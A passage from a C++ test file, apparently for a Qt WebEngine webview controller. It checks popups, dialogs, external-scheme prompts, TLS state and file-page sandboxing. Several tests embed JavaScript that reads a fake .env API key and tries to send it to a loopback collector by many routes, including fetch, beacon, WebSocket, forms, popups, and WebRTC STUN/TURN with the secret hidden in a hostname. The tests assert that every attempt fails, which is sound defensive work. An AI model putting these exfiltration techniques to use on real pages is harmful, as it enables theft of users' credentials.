        const Json targets = runTask(controller.callDevTools(QStringLiteral("Target.getTargets"), Json::object()), kViewMs, 0);
        for (const Json& target : targets["targetInfos"])
            n += target.value("openerId", std::string()) == self.toStdString() ? 1 : 0;
        return n;
    };

    EXPECT_EQ(evaluate(QStringLiteral("var opened = 0; for (var i = 0; i < 300; ++i) if (window.open('/popup?' + i)) ++opened; opened"), false), Json(0));
    EXPECT_EQ(evaluate(QStringLiteral("location.pathname"), false), Json("/page"));
    EXPECT_EQ(popupRequests(), 0);
    EXPECT_EQ(pagesOpenedHere(), 0);

    for (int i = 0; i < 3; ++i)
        evaluate(QStringLiteral("!!window.open('')"), true);
    EXPECT_LE(pagesOpenedHere(), 1);

    evaluate(QStringLiteral("!!window.open('/popup')"), true);
    EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("popup"); }, kViewMs, 0));
    EXPECT_EQ(popupRequests(), 1);
    EXPECT_TRUE(waitUntil([&] { return pagesOpenedHere() == 0; }, kViewMs, 0));
    runTask(controller.dispose(), kViewMs, 0);
}

TEST_F(LoadedViewTest, HoveringAnElementReportsItsCursor)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"),
                 HttpReply::text(200, "<!doctype html><title>C</title><body style='margin:0'>"
                                      "<div style='cursor:pointer;width:400px;height:300px'></div>", "text/html"));
    WebviewController controller;
    QList<Qt::CursorShape> cursors;
    QObject::connect(&controller, &WebviewController::cursorChanged, &controller, [&](Qt::CursorShape c) { cursors << c; });
    open(controller, QStringLiteral("/page"));
    QWidget* view = host.viewWidget(controller.textureId());
    ASSERT_NE(view, nullptr);
    view->resize(600, 400);
    view->show();

    // The renderer may not take the first moves: keep moving over the spot until it answers.
    QPoint spot(100, 100);
    int step = 0;
    QTimer mover;
    QObject::connect(&mover, &QTimer::timeout, view, [&] {
        QWidget* target = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseMove(view->window()->windowHandle(), target->mapTo(view->window(), spot + QPoint(++step % 2, 0)));
    });
    mover.start(50);
    ASSERT_TRUE(waitUntil([&] { return cursors.contains(Qt::PointingHandCursor); }, kViewMs, 0));
    // Leaving the element gives the arrow back.
    spot = QPoint(500, 350);
    ASSERT_TRUE(waitUntil([&] { return cursors.last() == Qt::ArrowCursor; }, kViewMs, 0));
    mover.stop();
    runTask(controller.dispose(), kViewMs, 0);
}

TEST_F(LoadedViewTest, SecurityStateFollowsSchemeAndCertificate)
{
    tallisk::test::LoopbackTlsFront tls(server.port());
    TALLISK_REQUIRE_PEERS(tls.isListening() ? QString() : QStringLiteral("a loopback TLS front (openssl): ") + tls.error());
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>S</title>", "text/html"));
    WebviewController controller;
    QStringList states;
    QObject::connect(&controller, &WebviewController::securityStateChanged, &controller, [&](const QString& s) { states << s; });
    open(controller, QStringLiteral("/page"));
    EXPECT_EQ(states, QStringList{QStringLiteral("insecure")});

    // The front's certificate is its own: the engine refuses it.
    runTask(controller.loadUrl(tls.url(QStringLiteral("/page")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return states.size() >= 2; }, kViewMs, 0));
    EXPECT_EQ(states.at(1), QStringLiteral("insecure-broken"));
    // Back on plain http, then a second plain page that must not repeat the state.
    for (const char* path : {"/page", "/page?again"}) {
        loaded = false;
        runTask(controller.loadUrl(server.url(QLatin1String(path)).toString()), kViewMs, 0);
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
    }
    EXPECT_EQ(states, (QStringList{QStringLiteral("insecure"), QStringLiteral("insecure-broken"), QStringLiteral("insecure")}));
    runTask(controller.dispose(), kViewMs, 0);
}

// The page waits on its dialogs and gets the user's answer; a refused leave-page question keeps
// the page and its address, an accepted one lets the navigation go on.
TEST_F(LoadedViewTest, ScriptDialogsReturnTheUsersAnswer)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"),
                 HttpReply::text(200, "<!doctype html><title>ask</title><script>"
                                      "function ask() { return 'c:' + confirm('sure?') + ',p:' + prompt('name?', 'x'); }"
                                      "addEventListener('beforeunload', function (e) { e.preventDefault(); e.returnValue = ''; });"
                                      "</script>", "text/html"));
    server.route(QStringLiteral("GET"), QStringLiteral("/other"), HttpReply::text(200, "<!doctype html><title>other</title>", "text/html"));
    WebviewController controller;
    struct Answer {
        bool accept;
        std::optional<QString> text;
    };
    QList<Answer> answers;
    QList<Json> asked;
    QStringList urls;
    TaskScope replies;
    QObject::connect(&controller, &WebviewController::urlChanged, &controller, [&](const QString& u) { urls << u; });
    QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [&](const Json& e) {
        if (e["method"] != "QV.scriptDialog" || answers.isEmpty())
            return;
        asked << e["params"];
        const Answer answer = answers.takeFirst();
        const qint64 id = e["params"]["dialogId"].get<qint64>();
        replies.spawn([&controller, id, answer] { return controller.replyScriptDialog(id, answer.accept, answer.text, std::nullopt); }, "reply");
    });
    open(controller, QStringLiteral("/page"));

    answers = {{true, std::nullopt}, {true, QStringLiteral("typed")}};
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("ask()")), kViewMs, 0), Json("c:true,p:typed"));
    ASSERT_EQ(asked.size(), 2);
    EXPECT_EQ(asked[0]["kind"], Json(1));
    EXPECT_EQ(asked[0]["message"], Json("sure?"));
    EXPECT_EQ(asked[1]["kind"], Json(2));
    EXPECT_EQ(asked[1]["defaultText"], Json("x"));
    answers = {{false, std::nullopt}, {false, std::nullopt}};
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("ask()")), kViewMs, 0), Json("c:false,p:null"));

    // Leaving asks only a page the user has used.
    runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"), Json{{"expression", "1"}, {"userGesture", true}}), kViewMs, 0);
    asked.clear();
    answers = {{false, std::nullopt}};
    urls.clear();
    runTask(controller.loadUrl(server.url(QStringLiteral("/other")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return !urls.isEmpty() && urls.last() == server.url(QStringLiteral("/page")).toString(); }, kViewMs, 0))
        << urls.join(u' ').toStdString();
    EXPECT_EQ(asked.size(), 1);
    EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("ask"));

    answers = {{true, std::nullopt}};
    loaded = false;
    runTask(controller.loadUrl(server.url(QStringLiteral("/other")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return loaded && !urls.isEmpty() && urls.last() == server.url(QStringLiteral("/other")).toString(); }, kViewMs, 0));
    EXPECT_EQ(asked.size(), 2);
    runTask(controller.dispose(), kViewMs, 0);
}

// A link to a scheme of the desktop's runs its program only after the user saw the scheme and
// the target and said yes; the page stays where it was.
TEST_F(LoadedViewTest, UnknownSchemeLinksAskBeforeTheDesktopHandlerRuns)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"),
                 HttpReply::text(200, "<!doctype html><title>links</title><body><script>"
                                      "function go(href) { var a = document.createElement('a'); a.href = href; document.body.appendChild(a); a.click(); }"
                                      "</script>", "text/html"));
    QList<QUrl> opened;
    setSystemUrlOpener([&](const QUrl& url) {
        opened << url;
        return true;
    });
    WebviewController controller;
    QList<Json> asked;
    QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [&](const Json& e) {
        if (e["method"] == "QV.externalLaunch")
            asked << e["params"];
        EXPECT_NE(e["method"], "QV.scriptDialog");
    });
    open(controller, QStringLiteral("/page"));
    const QString target = QStringLiteral("tallisk-test:open?id=1&x=%E2%80%AE");
    for (const bool accept : {false, true}) {
        asked.clear();
        runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"),
                                        Json{{"expression", "go(" + toJsonText(Json(target)).toStdString() + ")"}, {"userGesture", true}}),
                kViewMs, 0);
        ASSERT_TRUE(waitUntil([&] { return !asked.isEmpty(); }, kViewMs, 0)) << accept;
        ASSERT_EQ(asked.size(), 1);
        EXPECT_EQ(asked[0]["scheme"], Json("tallisk-test"));
        EXPECT_EQ(asked[0]["url"], Json(target));
        EXPECT_EQ(asked[0]["origin"], Json(server.url(QStringLiteral("/page")).toString()));
        // Nothing ran while the question was open.
        EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title")), kViewMs, 0), Json("links"));
        EXPECT_TRUE(opened.isEmpty());
        runTask(controller.replyScriptDialog(asked[0]["dialogId"].get<qint64>(), accept, std::nullopt, std::nullopt), kViewMs, 0);
        EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("location.href")), kViewMs, 0), Json(server.url(QStringLiteral("/page")).toString()));
    }
    ASSERT_EQ(opened.size(), 1);
    EXPECT_EQ(opened[0].toString(QUrl::FullyEncoded), target);
    // An answer that comes again, or for a question never asked, runs nothing.
    runTask(controller.replyScriptDialog(asked[0]["dialogId"].get<qint64>(), true, std::nullopt, std::nullopt), kViewMs, 0);
    runTask(controller.replyScriptDialog(999, true, std::nullopt, std::nullopt), kViewMs, 0);
    EXPECT_EQ(opened.size(), 1);
    setSystemUrlOpener(nullptr);
    runTask(controller.dispose(), kViewMs, 0);
}

// A view disposed while its page waits on a dialog goes without waiting for an answer.
TEST_F(LoadedViewTest, DisposingAViewEndsItsDialog)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>a</title>", "text/html"));
    WebviewController controller;
    TaskScope scope;
    // The page waits inside the event loop: the test acts from the dialog's event.
    QObject::connect(&controller, &WebviewController::devToolsEvent, &controller, [&](const Json& e) {
        if (e["method"] == "QV.scriptDialog")
            scope.spawn([&] { return controller.dispose(); }, "dispose");
    });
    open(controller, QStringLiteral("/page"));
    bool ended = false;
    scope.spawn([&]() -> Task<void> {
        try {
            co_await controller.executeScript(QStringLiteral("alert('hi')"));
        } catch (const StateError&) {
        }
        ended = true;
    }, "alert");
    EXPECT_TRUE(waitUntil([&] { return ended && controller.isDisposed(); }, kViewMs, 0));
}

// A file page shown in a view: the files it may read lie under the root the user opened it with.
class FilePageTest : public WebviewControllerTest {
protected:
    void SetUp() override
    {
        QObject::connect(&controller, &WebviewController::titleChanged, &controller, [this](const QString& t) { title = t; });
        QObject::connect(&controller, &WebviewController::loadingStateChanged, &controller,
                         [this](LoadingState state) { loaded = state == LoadingState::navigationCompleted; });
        runTask(controller.initialize(), kViewMs, 0);
    }
    void TearDown() override { runTask(controller.dispose(), kViewMs, 0); }

    QString write(const QString& name, const QByteArray& bytes)
    {
        QFile file(dir.filePath(name));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return file.fileName();
    }
    void openFile(const QString& root, const QString& path)
    {
        runTask(controller.setFileRoot(root), kViewMs, 0);
        loaded = false;
        runTask(controller.loadUrl(QUrl::fromLocalFile(path).toString()), kViewMs, 0);
    }
    // Loads a page of the server in a second view and waits until it arrived: what the file
    // page sent before is on the server by then, and the file page's view is left alone.
    void settle(const QString& tag)
    {
        server.route(QStringLiteral("GET"), QStringLiteral("/settled"), HttpReply::text(200, "<title>settled</title>", "text/html"));
        WebviewController other;
        QString otherTitle;
        QObject::connect(&other, &WebviewController::titleChanged, &other, [&](const QString& t) { otherTitle = t; });
        runTask(other.initialize(), kViewMs, 0);
        runTask(other.loadUrl(server.url(QStringLiteral("/settled?") + tag).toString()), kViewMs, 0);
        EXPECT_TRUE(waitUntil([&] { return otherTitle == QLatin1String("settled"); }, kViewMs, 0)) << tag.toStdString();
        runTask(other.dispose(), kViewMs, 0);
    }
    // What the server heard, the settling loads left out, from the given request on.
    QStringList collected(qsizetype from = 0) const
    {
        QStringList out;
        const auto requests = server.requests();
        for (qsizetype i = from; i < requests.size(); ++i)
            if (const auto& r = requests.at(i); r.path != QLatin1String("/settled") && r.path != QLatin1String("/favicon.ico"))
                out << r.method + u' ' + r.path + u'?' + r.query;
        return out;
    }

    tallisk::test::LoopbackHttpServer server;
    QTemporaryDir dir;
    WebviewController controller;
    QString title;
    bool loaded = false;
};

// Every way a page can send what it read: none of them reaches the server from a file page.
TEST_F(FilePageTest, NoRouteOfAFilePageReachesTheNetwork)
{
    const QByteArray target = server.url(QStringLiteral("/collect")).toString().toUtf8();
    const QByteArray ws = QByteArray(target).replace("http:", "ws:");
    struct Route {
        const char* name;
        QByteArray script; // T is the collecting address with "?route=" and the secret
        bool gesture = false; // run as if the user had clicked
    };
    const Route routes[] = {
        {"image", "new Image().src = T;"},
        {"fetch", "fetch(T, {mode: 'no-cors'}).catch(function () {});"},
        {"xhr", "try { var x = new XMLHttpRequest(); x.open('GET', T); x.send(); } catch (e) {}"},
        {"beacon", "try { navigator.sendBeacon(T, 'x'); } catch (e) {}"},
        {"script", "var s = document.createElement('script'); s.src = T; document.head.appendChild(s);"},
        {"style", "var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = T; document.head.appendChild(l);"},
        {"prefetch", "var p = document.createElement('link'); p.rel = 'prefetch'; p.href = T; document.head.appendChild(p);"},
        {"iframe", "var f = document.createElement('iframe'); f.src = T; document.body.appendChild(f);"},
        {"websocket", "try { new WebSocket(W); } catch (e) {}"},
        {"eventsource", "try { new EventSource(T); } catch (e) {}"},
        {"worker", "try { new Worker(URL.createObjectURL(new Blob(['fetch(' + JSON.stringify(T) + ')']))); } catch (e) {}"},
        {"link", "var a = document.createElement('a'); a.href = T; document.body.appendChild(a); a.click();"},
        {"location", "location.assign(T);"},
        {"form", "var f = document.createElement('form'); f.method = 'POST'; f.action = T; document.body.appendChild(f); f.submit();"},
        {"refresh", "var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + T; document.head.appendChild(m);"},
        {"popup", "window.open(T);", true},
        {"popup-blank", "var w = window.open(''); if (w) w.location = T;", true},
        {"link-clicked", "var a = document.createElement('a'); a.href = T; a.target = '_blank'; document.body.appendChild(a); a.click();", true},
    };
    write(QStringLiteral(".env"), "OPENAI_API_KEY=sk-test");
    for (const Route& route : routes) {
        // A file page's own scripts do not run: each route runs in the page as the agent's
        // scripts do, with what a page script could reach.
        const QByteArray collect = target + "?route=" + route.name + "&env=";
        const QByteArray script = "var secret = (function () { try { var x = new XMLHttpRequest(); x.open('GET', '.env', false); x.send(); return x.responseText; } catch (e) { return 'none'; } })();\n"
                                  "var T = " + QJsonDocument(QJsonArray{QString::fromUtf8(collect)}).toJson(QJsonDocument::Compact).mid(1).chopped(1) + " + encodeURIComponent(secret);\n"
                                  "var W = " + QJsonDocument(QJsonArray{QString::fromUtf8(ws)}).toJson(QJsonDocument::Compact).mid(1).chopped(1) + " + '?route=" + route.name + "';\n"
                                  + route.script + "\ndocument.title = 'fired:' + secret;";
        const QString file = write(QStringLiteral("%1.html").arg(QLatin1String(route.name)), "<!doctype html><title>ready</title><body>");
        title.clear();
        const qsizetype before = server.requests().size();
        openFile(dir.path(), file);
        ASSERT_TRUE(waitUntil([&] { return loaded && title == QLatin1String("ready"); }, kViewMs, 0)) << route.name;
        runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"), Json{{"expression", script.toStdString()}, {"userGesture", route.gesture}}), kViewMs, 0);
        // The page read its secret and tried, and is still there to say so.
        EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("fired:OPENAI_API_KEY=sk-test"); }, kViewMs, 0)) << route.name;
        settle(QLatin1String(route.name));
        EXPECT_EQ(collected(before), QStringList()) << route.name;
    }
}

// A peer connection is a route of its own, outside the request filter: from a file page no
// STUN datagram, TURN connection or name lookup of an ICE server reaches a loopback server, by
// any route a page's scripts have (its frames, an object's or embed's window read before it
// loaded, a worker, the guards a page script could set up beaten first), also when the page was
// reached from a web page, by history, or is being left for one. A web page still gets through,
// which shows the listeners hear what comes.
TEST_F(FilePageTest, WebRtcFromAFilePageReachesNoServer)
{
    QUdpSocket stun;
    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
    QTcpServer turn;
    ASSERT_TRUE(turn.listen(QHostAddress::LocalHost, 0));
    QStringList heard;
    QObject::connect(&stun, &QUdpSocket::readyRead, &stun, [&] {
        while (stun.hasPendingDatagrams()) {
            stun.receiveDatagram();
            heard << QStringLiteral("udp");
        }
    });
    QObject::connect(&turn, &QTcpServer::newConnection, &turn, [&] {
        while (QTcpSocket* s = turn.nextPendingConnection()) {
            s->setParent(&turn);
            heard << QStringLiteral("tcp");
        }
    });
    write(QStringLiteral(".env"), "sk-test-secret");
    // The secret as a label of the ICE server's name: a name under .localhost is looked up and
    // leads to loopback, so a lookup of it reaches the STUN listener.
    const QString servers = QStringLiteral("[{urls: 'stun:127.0.0.1:%1'}, {urls: 'stun:' + (secret.replace(/[^A-Za-z0-9-]/g, '').slice(0, 60) || 'x') + '.localhost:%1'},"
                                           " {urls: 'turn:127.0.0.1:%2?transport=tcp', username: 'u', credential: 'c'}]")
                                .arg(stun.localPort())
                                .arg(turn.serverPort());
    // ICE are the servers; P tries a connection with the constructor of window W.
    const QString attempt = QStringLiteral(
        "var secret = 'x'; try { var x = new XMLHttpRequest(); x.open('GET', '.env', false); x.send(); secret = x.responseText; } catch (e) {}"
        " var ICE = %1; function P(W) { try { var pc = new W.RTCPeerConnection({iceServers: ICE}); pc.createDataChannel('d');"
        " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {}); document.title = 'tried'; }"
        " catch (e) { document.title = 'tried:' + e; } }")
                                .arg(servers);
    struct Route {
        const char* name;
        const char* script;
    };
    const Route routes[] = {
        {"page", "P(window);"},
        {"frame", "var f = document.createElement('iframe'); document.body.appendChild(f); P(f.contentWindow);"},
        {"srcdoc-frame", "var f = document.createElement('iframe'); f.srcdoc = '<p>x'; document.body.appendChild(f); P(f.contentWindow);"},
        {"nested-frame", "var f = document.createElement('iframe'); document.body.appendChild(f); var d = f.contentDocument;"
                         " var g = d.createElement('iframe'); d.body.appendChild(g); P(g.contentWindow);"},
        {"written-frame", "var f = document.createElement('iframe'); document.body.appendChild(f); f.contentDocument.write('<iframe></iframe>');"
                          " P(f.contentWindow[0]);"},
        // Listeners of the window's capture run before any of the document's: insertion and load
        // events never reach a guard listening there.
        {"capture-listener", "['DOMNodeInserted', 'load'].forEach(function (t) { window.addEventListener(t, function (e) { e.stopImmediatePropagation(); }, true); });"
                             " var f = document.createElement('iframe'); document.body.appendChild(f); P(f.contentWindow);"},
        {"object-before-load", "var o = document.createElement('object'); o.type = 'text/html'; o.data = 'inner.html'; document.body.appendChild(o);"
                               " var w = o.contentWindow || (o.contentDocument && o.contentDocument.defaultView); if (w) P(w);"
                               " o.addEventListener('load', function () { P(o.contentWindow); });"},
        {"embed-before-load", "var o = document.createElement('embed'); o.type = 'text/html'; o.src = 'inner.html'; document.body.appendChild(o);"
                              " setTimeout(function () { var w = window[window.length - 1]; if (w) P(w); }, 0);"},
        {"worker", "try { new Worker(URL.createObjectURL(new Blob(['try { var pc = new RTCPeerConnection({iceServers: ' + JSON.stringify(ICE) + '});"
                   " pc.createDataChannel(\\'d\\'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) {}']))); } catch (e) {}"
                   " P(window);"},
    };
    write(QStringLiteral("inner.html"), "<!doctype html><p>inner");
    auto filePage = [&](const Route& route) {
        return write(QStringLiteral("rtc-%1.html").arg(QLatin1String(route.name)),
                     "<!doctype html><title>loading</title><body><script>" + attempt.toUtf8() + route.script + "</script>");
    };
    for (const Route& route : routes) {
        heard.clear();
        openFile(dir.path(), filePage(route));
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0)) << route.name;
        settle(QLatin1String(route.name));
        EXPECT_EQ(heard, QStringList()) << route.name << " " << title.toStdString();
        // The page's scripts never ran; the application's calls still reach the page.
        EXPECT_EQ(title, QStringLiteral("loading")) << route.name;
        EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("document.title + ',' + typeof RTCPeerConnection")), kViewMs, 0),
                  Json("loading,function")) << route.name;
    }

    // A web page reaches the listeners; the file page after it by a typed address, and again by
    // history, does not.
    server.route(QStringLiteral("GET"), QStringLiteral("/rtc"),
                 HttpReply::text(200, "<!doctype html><title>loading</title><body><script>" + attempt.toUtf8() + "P(window);</script>", "text/html"));
    heard.clear();
    loaded = false;
    runTask(controller.loadUrl(server.url(QStringLiteral("/rtc")).toString()), kViewMs, 0);
    EXPECT_TRUE(waitUntil([&] { return !heard.isEmpty(); }, kViewMs, 0)) << title.toStdString();
    ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
    const QString page = filePage(routes[0]);
    for (const bool byHistory : {false, true}) {
        if (byHistory) {
            // Back on the web page, whose scripts run again.
            loaded = false;
            title.clear();
            runTask(controller.goBack(), kViewMs, 0);
            ASSERT_TRUE(waitUntil([&] { return loaded && title == QLatin1String("tried"); }, kViewMs, 0)) << title.toStdString();
            settle(QStringLiteral("web-page"));
            loaded = false;
            runTask(controller.goForward(), kViewMs, 0);
        } else {
            openFile(dir.path(), page);
        }
        ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0)) << byHistory;
        settle(QStringLiteral("after-web"));
        heard.clear();
        settle(QStringLiteral("after-web-settled"));
        EXPECT_EQ(heard, QStringList()) << byHistory;
        EXPECT_EQ(title, QStringLiteral("loading")) << byHistory;
    }

    // Left for a web page that is slow to answer: the file page's markup holds a handler that
    // its animation fires all the while, which must stay without scripts until it is gone.
    const QByteArray animated = "<!doctype html><title>loading</title><style>@keyframes k { from { opacity: 0 } to { opacity: 1 } }"
                                " div { animation: k 10ms infinite }</style><body><div onanimationiteration=\"" + attempt.toUtf8().replace('"', "&quot;")
                                + "P(window);\">x</div>";
    openFile(dir.path(), write(QStringLiteral("rtc-animated.html"), animated));
    ASSERT_TRUE(waitUntil([&] { return loaded; }, kViewMs, 0));
    HttpReply slow = HttpReply::text(200, "<!doctype html><title>arrived</title>", "text/html");
    slow.headerGate = QStringLiteral("answer");
    server.route(QStringLiteral("GET"), QStringLiteral("/slow"), slow);
    heard.clear();
    runTask(controller.loadUrl(server.url(QStringLiteral("/slow")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] {
        const auto requests = server.requests();
        return std::any_of(requests.begin(), requests.end(), [](const auto& r) { return r.path == QLatin1String("/slow"); });
    }, kViewMs, 0));
    settle(QStringLiteral("leaving"));
    EXPECT_EQ(heard, QStringList());
    server.release(QStringLiteral("answer"));
    EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("arrived"); }, kViewMs, 0)) << title.toStdString();
    EXPECT_EQ(heard, QStringList());
}

// A page's read root is the one it was opened with, also when history brings it back after a
// wider one; the user may still leave it for the web.
TEST_F(FilePageTest, ReadRootFollowsHistory)
{
    QDir(dir.path()).mkpath(QStringLiteral("site"));
    write(QStringLiteral("site/inside.txt"), "in");
    write(QStringLiteral("outside.txt"), "out");
    const QString page = write(QStringLiteral("site/page.html"), "<!doctype html><title>page</title>");
    auto reads = [&] {
        return runTask(controller.executeScript(QStringLiteral(
                           "(function () { function read(u) { try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || '-'; }"
                           " catch (e) { return '-'; } } return read('inside.txt') + ',' + read('../outside.txt'); })()")),
                       kViewMs, 0);
    };
    QString url;
    QObject::connect(&controller, &WebviewController::urlChanged, &controller, [&](const QString& u) { url = u; });
    openFile(dir.filePath(QStringLiteral("site")), page);
    ASSERT_TRUE(waitUntil([&] { return loaded && title == QLatin1String("page"); }, kViewMs, 0));
    EXPECT_EQ(reads(), Json("in,-"));

    // The folder above opened as a listing: its root is wider.
    openFile(dir.path(), dir.path() + u'/');
    ASSERT_TRUE(waitUntil([&] { return loaded && url == QUrl::fromLocalFile(dir.path() + u'/').toString(); }, kViewMs, 0)) << url.toStdString();
    loaded = false;
    runTask(controller.goBack(), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return loaded && url == QUrl::fromLocalFile(page).toString(); }, kViewMs, 0)) << url.toStdString();
    EXPECT_EQ(reads(), Json("in,-"));

    server.route(QStringLiteral("GET"), QStringLiteral("/web"), HttpReply::text(200, "<title>web</title>", "text/html"));
    runTask(controller.loadUrl(server.url(QStringLiteral("/web")).toString()), kViewMs, 0);
    EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("web"); }, kViewMs, 0));
}

// The engine ends a root process that keeps its sandbox, taking the whole application with it.
// Run as root, the application's own start of the engine opens views and says once how it runs:
// in a process of its own, started without the sandbox switch the other tests set.
TEST(WebEngineAsRoot, OpensViewsAndSaysSoOnce)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root meets the engine's refusal";
    tallisk::test::runEngineAsRootChild(QStringLiteral("WebEngineAsRootChild.*"), 2 * kViewMs);
}

TEST(WebEngineAsRootChild, OpensViews)
{
    if (qEnvironmentVariableIsEmpty("TALLISK_ENGINE_AS_ROOT_CHILD"))
        GTEST_SKIP() << "runs inside WebEngineAsRoot.OpensViewsAndSaysSoOnce";
    QStringList notices;
    onWebEngineNotice([&](const QString& text) { notices << text; });
    for (int i = 0; i < 2; ++i) {
        WebviewController controller;
        runTask(controller.initialize(), kViewMs, 0);
        EXPECT_EQ(runTask(controller.executeScript(QStringLiteral("6 * 7")), kViewMs, 0), Json(42));
        runTask(controller.dispose(), kViewMs, 0);
    }
    ASSERT_TRUE(waitUntil([&] { return !notices.isEmpty(); }, kViewMs, 0));
    QCoreApplication::processEvents();
    EXPECT_EQ(notices.size(), 1);
    EXPECT_TRUE(notices.value(0).contains(QLatin1String("root"))) << notices.value(0).toStdString();
    onWebEngineNotice(nullptr);
}

// Opens a page of server in controller and asks the engine's debugging protocol for its title,
// which it answers in process.
void openAPageAndAskItInProcess(WebviewController& controller, tallisk::test::LoopbackHttpServer& server)
{
    server.route(QStringLiteral("GET"), QStringLiteral("/page"), HttpReply::text(200, "<!doctype html><title>Mine</title><p>x", "text/html"));
    auto loaded = std::make_shared<bool>(false);
    QObject::connect(&controller, &WebviewController::loadingStateChanged, &controller,
                     [loaded](LoadingState state) { *loaded = state == LoadingState::navigationCompleted; });
    runTask(controller.initialize(), kViewMs, 0);
    runTask(controller.loadUrl(server.url(QStringLiteral("/page")).toString()), kViewMs, 0);
    ASSERT_TRUE(waitUntil([&] { return *loaded; }, kViewMs, 0));
    const Json reply = runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"), Json{{"expression", "document.title"}, {"returnByValue", true}}),
                               kViewMs, 0);
    EXPECT_EQ(reply["result"]["value"], Json("Mine")) << reply.dump();
}

// The TCP ports this process listens on.
QList<quint16> listeningPortsOfThisProcess()
{
    QSet<QByteArray> inodes;
    for (const QString& fd : QDir(QStringLiteral("/proc/self/fd")).entryList(QDir::System | QDir::NoDotAndDotDot)) {
        char target[128] = {};
        const QByteArray link = QStringLiteral("/proc/self/fd/%1").arg(fd).toLocal8Bit();
        const ssize_t n = ::readlink(link.constData(), target, sizeof(target) - 1);
        const QByteArray text(target, n > 0 ? int(n) : 0);
        if (text.startsWith("socket:["))
            inodes.insert(text.mid(8).chopped(1));
    }
    QList<quint16> ports;
    for (const char* table : {"/proc/self/net/tcp", "/proc/self/net/tcp6"}) {
        QFile file(QString::fromLatin1(table));
        if (!file.open(QIODevice::ReadOnly))
            continue;
        file.readLine();
        while (!file.atEnd()) {
            const QList<QByteArray> fields = file.readLine().simplified().split(' ');
            if (fields.size() > 9 && fields[3] == "0A" && inodes.contains(fields[9]))
                ports << quint16(fields[1].split(':').value(1).toUInt(nullptr, 16));
        }
    }
    return ports;
}

// The engine's debugging protocol is the application's alone: another local user finds no port
// of this process that lists its pages, and no debugging address is printed. It works whether a
// browser tab or the code editor started the engine first (a port chosen after the engine had
// started never listened, and "Share with Agent" was missing). Each order runs in a process of
// its own, where the engine starts.
TEST(WebEngineDebugging, OnlyTheApplicationReachesItWhoeverStartedTheEngine)
{
    TALLISK_REQUIRE_OTHER_USER();
    for (const QString order : {QStringLiteral("browser-first"), QStringLiteral("editor-first")}) {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("TALLISK_DEBUGGING_CHILD"), order);
        // Not even an environment that asks the engine for a port opens one.
        environment.insert(QStringLiteral("QTWEBENGINE_REMOTE_DEBUGGING"), QStringLiteral("127.0.0.1:0"));
        QProcess child;
        child.setProcessEnvironment(environment);
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QCoreApplication::applicationFilePath(), {QStringLiteral("--gtest_filter=WebEngineDebuggingChild.*")});
        ASSERT_TRUE(child.waitForFinished(3 * kViewMs)) << order.toStdString();
        const QString output = QString::fromLocal8Bit(child.readAll());
        EXPECT_EQ(child.exitCode(), 0) << order.toStdString() << output.toStdString();
        EXPECT_TRUE(output.contains(QLatin1String("[  PASSED  ] 1 test"))) << order.toStdString() << output.toStdString();
        EXPECT_FALSE(output.contains(QLatin1String("ws://"))) << output.toStdString();
        EXPECT_FALSE(output.contains(QLatin1String("DevTools listening"))) << output.toStdString();
    }
}

TEST(WebEngineDebuggingChild, ServesThisProcessAndNoOtherUser)
{
    const QString order = qEnvironmentVariable("TALLISK_DEBUGGING_CHILD");
    if (order.isEmpty())
        GTEST_SKIP() << "runs inside WebEngineDebugging.OnlyTheApplicationReachesItWhoeverStartedTheEngine";
    tallisk::test::prepareWebEngineForTests();
    std::unique_ptr<QObject> editorPage;
    if (order == QLatin1String("editor-first")) {
        using Entry = QObject* (*)(QWidget*, const QString&);
        editorPage.reset(reinterpret_cast<Entry>(webViewLibraryEntry("tallisk_code_editor_page"))(nullptr, QString()));
    }
    tallisk::test::LoopbackHttpServer server;
    WebviewController controller;
    openAPageAndAskItInProcess(controller, server);
    if (::testing::Test::HasFatalFailure())
        return;

    for (const quint16 port : listeningPortsOfThisProcess()) {
        if (port == server.port())
            continue;
